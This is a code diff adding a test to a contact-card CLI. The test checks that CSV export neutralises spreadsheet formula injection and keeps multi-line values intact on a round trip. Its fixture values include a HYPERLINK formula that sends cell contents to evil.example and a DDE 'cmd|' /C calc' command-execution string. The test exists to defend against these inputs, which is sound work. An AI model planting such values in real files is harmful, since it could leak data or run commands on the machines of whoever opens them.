@@ -307,6 +307,60 @@ describeEachDatabase('npm run cards export', (kind) => {
     await cards('export', exported);
     assert.ok(fs.readFileSync(exported).equals(first), 'the second export is the same bytes');
   });
+  it('writes formula cells as text and every line break quoted, and reads them back exact', async (t) => {
+    const { dir, cards, write, cardOf } = await setUp(t, kind);
+    const values = {
+      title: '=HYPERLINK("https://evil.example/?"&A1,"Open")',
+      company: "@SUM(1+1)*cmd|' /C calc'!A0",
+      phone: '+49 30 1234567',
+      email: '-1+1',
+      linkedin: '\tx',
+      instagram: '\r=1',
+      spotify: "'=already guarded",
+      tiktok: "'plain apostrophe",
+      address: 'Rua Augusta 1\nLisboa',
+      website: 'Line one\r\nline two',
+    };
+    const columns = Object.keys(values);
+    // In a list as in an export, a value that begins with an apostrophe before a formula has one more.
+    const cell = (v: string) => `"${(v.startsWith("'=") ? `'${v}` : v).replaceAll('"', '""')}"`;
+    await cards(
+      'import',
+      write(
+        'staff.csv',
+        `id,name,${columns.join(',')}\r\n1001,Ana,${Object.values(values).map(cell).join(',')}\r\n` +
+          '1002,Bo,,,,,,,,,,\r\n',
+      ),
+    );
+    const stored = await cardOf('1001');
+    for (const [field, value] of Object.entries(values)) {
+      assert.equal(stored[field as keyof typeof stored], value, `${field} as imported`);
+    }
+
+    const exported = path.join(dir, 'export.csv');
+    await cards('export', exported);
+    // An independent RFC 4180 reader sees the header's cell count on every record, and no formula.
+    const { stdout } = await run('python3', [
+      '-c',
+      'import csv, json, sys; print(json.dumps(list(csv.reader(open(sys.argv[1], newline="")))))',
+      exported,
+    ]);
+    const [header, ...records] = JSON.parse(stdout) as string[][];
+    assert.equal(records.length, 2);
+    for (const record of records) assert.equal(record.length, header!.length);
+    const ana = Object.fromEntries(header!.map((h, i) => [h, records[0]![i]!]));
+    for (const [field, value] of Object.entries(values)) {
+      assert.doesNotMatch(ana[field]!, /^[=+\-@\t\r]/, field);
+      const guarded = /^'*[=+\-@\t\r]/.test(value);
+      assert.equal(ana[field], guarded ? `'${value}` : value, field);
+    }
+
+    assert.match((await cards('import', exported)).output, /0 created, 0 updated, 2 unchanged, 0 refused\./);
+    const back = await cardOf('1001');
+    for (const [field, value] of Object.entries(values)) {
+      assert.equal(back[field as keyof typeof back], value, `${field} after the round trip`);
+    }
+  });
 });
 
 describeEachDatabase('npm run cards sheet', (kind) => {
